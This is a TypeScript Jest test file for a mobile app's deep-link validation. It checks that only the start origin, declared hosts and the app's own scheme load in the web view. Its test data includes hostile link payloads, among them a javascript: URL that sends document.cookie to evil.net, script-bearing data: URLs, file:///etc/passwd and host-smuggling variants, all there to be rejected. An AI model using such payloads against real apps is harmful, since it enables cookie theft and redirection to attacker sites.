import { HomeScreenState, incomingLinkTarget } from '../../src';
import type { LinkDeclarations, ShellEvent } from '../../src';
import { fakeServices, RecordingController, settingsWith, settle } from './fakes';
import { siteDomainOf } from '../../config/startAddress';

const START = 'https://www.example.com/start/index.html';
const DECLARED: LinkDeclarations = { scheme: 'myshop', hosts: ['shop.example.com', 'links.example.net'] };

function screen(overrides: Record<string, string | undefined>, initialLink: string | null, declared = DECLARED) {
  const fakes = fakeServices({ initialLink, declared });
  const events: ShellEvent[] = [];
  fakes.services.report = (event) => events.push(event);
  const settings = settingsWith({ app_url: START, ...overrides });
  // The site's own domain, as the build works it out.
  fakes.services.siteDomain = siteDomainOf(settings.get('app_url') ?? '');
  const state = new HomeScreenState(settings, fakes.services);
  state.setUp();
  const controller = new RecordingController();
  state.onCreated(controller);
  state.listen();
  return { state, controller, events, ...fakes };
}

/**
 * Each link both ways: opening the app (it replaces the start address) and
 * arriving while it runs (it is loaded in the view). A link that does not
 * load is never handed to another app either.
 */
async function expectLink(link: string, loads: string | null, overrides: Record<string, string | undefined> = {}, declared = DECLARED) {
  const cold = screen(overrides, link, declared);
  expect(cold.state.firstUrl).toBe(loads ?? cold.state.appUrl);
  expect(cold.events).toEqual([expect.objectContaining({ type: 'incoming-link', at: 'launch', decision: loads ? 'loaded' : 'ignored' })]);

  const warm = screen(overrides, null, declared);
  warm.links.emit(link);
  await settle();
  expect(warm.controller.calls).toEqual(loads ? [`loadUrl ${loads}`] : []);
  expect(warm.events).toEqual([expect.objectContaining({ type: 'incoming-link', at: 'running', decision: loads ? 'loaded' : 'ignored' })]);
  for (const { log } of [cold, warm]) expect(log.filter((line) => line.startsWith('open'))).toEqual([]);
}

describe('which incoming links load', () => {
  it.each<[string, string | null]>([
    // https links on the start address's origin and the declared hosts
    ['https://www.example.com/news/1', 'https://www.example.com/news/1'],
    ['HTTPS://WWW.EXAMPLE.COM/A?b=1#c', 'https://www.example.com/A?b=1#c'],
    ['  https://www.example.com/x  ', 'https://www.example.com/x'],
    ['https://www.example.com:443/x', 'https://www.example.com/x'],
    ['https://shop.example.com/p/9', 'https://shop.example.com/p/9'],
    ['https://www.example.com//evil.net/x', 'https://www.example.com//evil.net/x'],
    ['https://www.example.com/a//b', 'https://www.example.com/a//b'],
    // a declared host the link rules send outside: left, not handed back
    ['https://links.example.net/x', null],
    // other hosts and look-alikes
    ['https://evil.net/', null],
    ['https://example.com/', null],
    ['https://sub.www.example.com/', null],
    ['https://www.example.com.evil.net/', null],
    ['https://evil-www.example.com/', null],
    ['https://wwwexample.com/', null],
    ['https://www.exampIe.com/', null],
    ['https://xn--xample-2of.com/', null],
    ['https://www.ex\u0430mple.com/', null],
    ['https://www.example.com./x', 'https://www.example.com./x'],
    ['https://127.1/', null],
    ['https://www.example.com@evil.net/', null],
    ['https://user:secret@www.example.com/', null],
    ['https://www.example.com:8443/', null],
    ['http://www.example.com/', null],
    ['https://shop.example.com:444/', null],
    ['http://shop.example.com/', null],
    // other schemes
    ['javascript:alert(1)', null],
    ['JavaScript:alert(document.cookie)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///etc/passwd', null],
    ['content://com.example.provider/x', null],
    ['intent://x#Intent;scheme=https;S.browser_fallback_url=https%3A%2F%2Fwww.example.com%2F;end', null],
    ['mailto:someone@example.com', null],
    ['othershop://news/1', null],
    // not absolute
    ['/news/1', null],
    ['www.example.com/news', null],
    ['//www.example.com/news', null],
    ['', null],
    // the app's own scheme stands for a path on the start address's origin
    ['myshop://news/42?ref=mail', 'https://www.example.com/news/42?ref=mail'],
    ['MyShop://news/42', 'https://www.example.com/news/42'],
    ['myshop://', 'https://www.example.com/'],
    ['myshop:', 'https://www.example.com/'],
    ['myshop:news/1', 'https://www.example.com/news/1'],
    ['myshop:/news/1', 'https://www.example.com/news/1'],
    ['myshop:///news/1', 'https://www.example.com/news/1'],
    ['myshop://?q=shoes#top', 'https://www.example.com/?q=shoes#top'],
    ['myshop://../../etc/passwd', 'https://www.example.com/etc/passwd'],
    ['myshop://%2F%2Fevil.net/x', 'https://www.example.com/%2F%2Fevil.net/x'],
    ['myshop://@evil.net', 'https://www.example.com/@evil.net'],
    ['myshop://evil.net:80@x', 'https://www.example.com/evil.net:80@x'],
    ['myshop://javascript:alert(1)', 'https://www.example.com/javascript:alert(1)'],
    // odd app-scheme paths that would name another host
    ['myshop:////evil.net/x', null],
    ['myshop:///\\evil.net/x', null],
    ['myshop://\\evil.net/x', null],
    ['myshop:\\\\evil.net', null],
    ['myshop://\t/evil.net', null],
    ['myshop://news/1\n//evil.net', null],
    ['myshop://news\u0000', null],
  ])('%j loads %j', async (link, loads) => {
    await expectLink(link, loads);
  });

  it.each<[string, string, Record<string, string>, LinkDeclarations, string | null]>([
    [
      'every address stays inside, yet an undeclared host still loads nothing',
      'https://evil.net/',
      { open_external_url_only: '0' },
      DECLARED,
      null,
    ],
    [
      'every address stays inside: a declared host loads',
      'https://links.example.net/x',
      { open_external_url_only: '0' },
      DECLARED,
      'https://links.example.net/x',
    ],
    [
      'mode "2" sends a configured host outside: left',
      'https://shop.example.com/p',
      { open_external_url_only: '2', allowed_external_urls: 'shop.example.com' },
      DECLARED,
      null,
    ],
    ["no scheme declared: a scheme link is nobody's", 'myshop://news/1', {}, { scheme: null, hosts: [] }, null],
    [
      'a development start address keeps its scheme and port',
      'myshop://a?b=1',
      { app_url: 'http://localhost:8080/' },
      DECLARED,
      'http://localhost:8080/a?b=1',
    ],
    [
      'a development start address: its own origin loads',
      'http://localhost:8080/b',
      { app_url: 'http://localhost:8080/' },
      DECLARED,
      'http://localhost:8080/b',
    ],
    [
      'a development start address: https on its host is another origin',
      'https://localhost:8080/b',
      { app_url: 'http://localhost:8080/' },
      DECLARED,
      null,
    ],
    [
      'a declared host written in capitals',
      'https://shop.example.com/',
      {},
      { scheme: null, hosts: ['SHOP.Example.com'] },
      'https://shop.example.com/',
    ],
  ])('%s', async (_name, link, overrides, declared, loads) => {
    await expectLink(link, loads, overrides, declared);
  });

  it('a link that loads nothing is reported without its text; a refused address is named', () => {
    const secret = 'javascript:fetch("https://evil.net/?c="+document.cookie)';
    const { events } = screen({}, secret);
    expect(JSON.stringify(events)).not.toContain('evil.net');
    const outside = screen({}, 'https://links.example.net/x').events[0];
    expect(outside).toMatchObject({ url: 'https://links.example.net/x', decision: 'ignored' });
    expect(outside?.type === 'incoming-link' && outside.reason).toMatch(/send it outside.*not handed back/);
  });

  it('without a link the first load is the start address, and nothing is reported', () => {
    const { state, events } = screen({}, null);
    expect(state.firstUrl).toBe(START);
    expect(events).toEqual([]);
  });

  it('the link that opened the app is taken once', () => {
    const first = screen({}, 'myshop://news/1');
    const again = new HomeScreenState(first.state.settings, first.services);
    again.setUp();
    expect(first.state.firstUrl).toBe('https://www.example.com/news/1');
    expect(again.firstUrl).toBe(START);
  });

  it('a link while the app runs, before the web view exists, loads nothing', async () => {
    const fakes = fakeServices({ declared: DECLARED });
    const events: ShellEvent[] = [];
    fakes.services.report = (event) => events.push(event);
    const state = new HomeScreenState(settingsWith({ app_url: START }), fakes.services);
    state.setUp();
    state.listen();
    fakes.links.emit('myshop://news/1');
    await settle();
    expect(events).toEqual([expect.objectContaining({ decision: 'ignored', reason: 'the web view was not ready' })]);
  });

  it('a link while the launch notification waits wins over it', async () => {
    jest.useFakeTimers();
    try {
      const fakes = fakeServices({ declared: DECLARED, launch: { didNotificationLaunchApp: true, payload: '/old' } });
      const state = new HomeScreenState(settingsWith({ app_url: START }), fakes.services);
      const controller = new RecordingController();
      state.setUp();
      state.onCreated(controller);
      state.listen();
      await settle();
      fakes.links.emit('myshop://new');
      jest.advanceTimersByTime(1000);
      await settle();
      expect(controller.calls).toEqual(['loadUrl https://www.example.com/new']);
    } finally {
      jest.useRealTimers();
    }
  });
});

describe('incomingLinkTarget', () => {
  it.each([
    ['https://www.example.com/', 'not an address', { reason: 'the start address is not an http(s) address' }],
    ['https://www.example.com/', 'file:///x', { reason: 'the start address is not an http(s) address' }],
    ['https://shop.example.com/', START, { url: 'https://shop.example.com/' }],
    [
      'https://shop.example.com/',
      START,
      { reason: 'its host is not one the app declares links for' },
      { scheme: null, hosts: ['shop.example.com/'] },
    ],
    [
      'https://shop.example.com/',
      START,
      { reason: 'its host is not one the app declares links for' },
      { scheme: null, hosts: ['shop.example.com:443'] },
    ],
  ])('%j against start %j', (link, start, target, declared: LinkDeclarations = DECLARED) => {
    expect(incomingLinkTarget(link, start, declared)).toEqual(target);
  });
});
